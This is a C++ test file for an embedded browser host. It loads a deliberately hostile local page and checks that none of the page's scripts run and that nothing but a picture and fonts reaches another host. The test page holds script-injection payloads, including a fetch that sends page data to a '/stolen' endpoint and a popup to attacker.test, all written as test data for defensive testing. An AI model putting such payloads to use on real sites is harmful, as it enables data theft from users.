// A page of the program's local server that carries active content of every kind, as a hostile
// layout would if it got past the clean-up: the browser control on its own runs none of it and
// reaches no other host but for a picture and a font.
#include "BrowserHost.h"

#include "platform/core/Shell.h"
#include "support/CaseWait.h"
#include "support/RecordingListener.h"

namespace
{
// Everything aims at the listener; only the picture of the <img> and the fonts (of the face, and
// the one the preload names) may reach it.
QString HostilePage(const RecordingListener& listener)
{
    QString page = QStringLiteral(
        "<html><head><title>Calm</title>"
        "<meta http-equiv='refresh' content='0;url=@/refresh'>"
        "<link rel='stylesheet' href='@/style.css'><link rel='prefetch' href='@/prefetch'>"
        "<link rel='preload' as='font' href='@/font.woff' crossorigin>"
        "<script src='@/script.js'></script>"
        "<script>document.title = 'ran'; fetch(location.origin).then(r => r.text()).then(t =>"
        " fetch('@/stolen?' + t.length)); new Image().src = '@/scripted.png';"
        " window.open('https://attacker.test/popup');</script>"
        "<style>@import url('@/import.css'); @font-face { font-family: X; src: url('@/face.woff'); }"
        " p { font-family: X; }</style>"
        "</head><body onload=\"fetch('@/onload')\">"
        "<p id='text'>Harbour news</p>"
        "<img src='@/picture.png' alt='picture'>"
        "<img src='missing.png' onerror=\"fetch('@/onerror')\">"
        "<iframe src='@/frame'></iframe><iframe srcdoc=\"<script>fetch('@/srcdoc')</script>\"></iframe>"
        "<object data='@/object'></object><embed src='@/embed'>"
        "<video src='@/video' autoplay></video><audio src='@/audio' autoplay></audio>"
        "<svg><script>fetch('@/svg')</script><image href='@/picture-in-svg.png'/></svg>"
        "<form id='form' action='@/form'><input name='q' autofocus onfocus=\"fetch('@/onfocus')\"></form>"
        "<p><a id='script' href=\"javascript:fetch('@/jslink')\" style='font-size:30px'>script link</a></p>"
        "<p><a id='out' href='https://example.org/news' style='font-size:30px'>web link</a></p>"
        "<p style=\"width: expression(fetch('@/expression')); background: url(javascript:fetch('@/cssjs'))\">"
        "styled</p></body></html>");
    return page.replace(QLatin1Char('@'), listener.Url(QString()));
}

} // namespace

TEST(HostilePage, NoScriptOfThePageRunsAndNothingButAPictureAndAFontReachesAnotherHost)
{
    RecordingListener listener;
    ASSERT_GT(listener.Port(), 0);
    QStringList opened;
    SetShellOpenHandler(
        [&](const QString& address)
        {
            opened.append(address);
            return true;
        });
    LocalPages pages;
    const QString address = pages.Put("hostile.htm", HostilePage(listener));
    CBrowserHost host;
    // The owner keeps the page; what leads elsewhere is noted with whether a person clicked.
    QList<QPair<QString, bool>> asked;
    host.replies[UM_BROWSER_BEFORE_NAVIGATE] = [&](const CBrowserHost::Message& m)
    {
        if (m.text == address)
            return LRESULT(0);
        asked.append({m.text, host.browser.IsNavigationByClick()});
        return LRESULT(1);
    };
    ASSERT_TRUE(host.NavigateAndWait(address));
    ASSERT_TRUE(WaitFor([&] { return !listener.Lines().isEmpty(); })) << "the picture loads";
    // The refresh comes once the page has loaded: wait for it, then for everything the page had
    // begun by then.
    ASSERT_TRUE(WaitFor([&] { return !asked.isEmpty(); }));
    AwaitPageReports(host.browser);

    EXPECT_EQ(host.Run(QStringLiteral("document.title")).toString(), "Calm") << "no script of the page ran";
    ASSERT_EQ(asked.size(), 1);
    EXPECT_EQ(asked.front().first, listener.Url("/refresh"));
    EXPECT_FALSE(asked.front().second) << "a refresh is no click";
    EXPECT_TRUE(host.Texts(UM_BROWSER_NEW_WINDOW).isEmpty());

    // A click on the script link runs nothing; a click on the web link is a person's.
    ASSERT_TRUE(WaitFor([&] { return host.PageWidget() != nullptr; }));
    QTest::mouseClick(host.PageWidget(), Qt::LeftButton, Qt::NoModifier, host.CenterOf("script"));
    QTest::mouseClick(host.PageWidget(), Qt::LeftButton, Qt::NoModifier, host.CenterOf("out"));
    ASSERT_TRUE(WaitFor([&] { return asked.size() == 2; }));
    EXPECT_EQ(asked.back(), qMakePair(QStringLiteral("https://example.org/news"), true));

    // The same page edited: typing, bold, undo and a table work through the program's library.
    host.browser.SetEditMode(true);
    ASSERT_TRUE(host.browser.GetEditFlag());
    ChangeSelection(host.browser,
                    QStringLiteral("getSelection().collapse(document.getElementById('text'), 1)"));
    QTest::keyClicks(host.PageWidget(), QStringLiteral(" today"));
    ASSERT_TRUE(WaitFor([&] { return host.Body().contains("Harbour news today"); }));
    ChangeSelection(host.browser,
                    QStringLiteral("getSelection().selectAllChildren(document.getElementById('text'))"));
    EXPECT_EQ(host.browser.ExecCommand(IDM_BOLD, OLECMDEXECOPT_DODEFAULT), S_OK);
    EXPECT_TRUE(host.Body().contains("<b>Harbour news today</b>")) << host.Body().toStdString();
    EXPECT_EQ(host.browser.ExecCommand(IDM_UNDO, OLECMDEXECOPT_DODEFAULT), S_OK);
    EXPECT_FALSE(host.Body().contains("<b>")) << host.Body().toStdString();
    ChangeSelection(host.browser,
                    QStringLiteral("getSelection().collapse(document.getElementById('text'), 1)"));
    EXPECT_TRUE(CIEBrowser::InsertTable(host.browser,
                                        QStringLiteral("<table id='grid'><tr><td>Quay</td></tr></table>")));
    EXPECT_TRUE(host.Body().contains(">Quay<"));
    AwaitPageReports(host.browser);

    for (const QByteArray& line : listener.Lines())
        EXPECT_TRUE(line.startsWith("GET /picture") || line.startsWith("GET /face") ||
                    line.startsWith("GET /font"))
            << line.toStdString();
    EXPECT_TRUE(opened.isEmpty()) << opened.join(' ').toStdString();
    SetShellOpenHandler({});
}
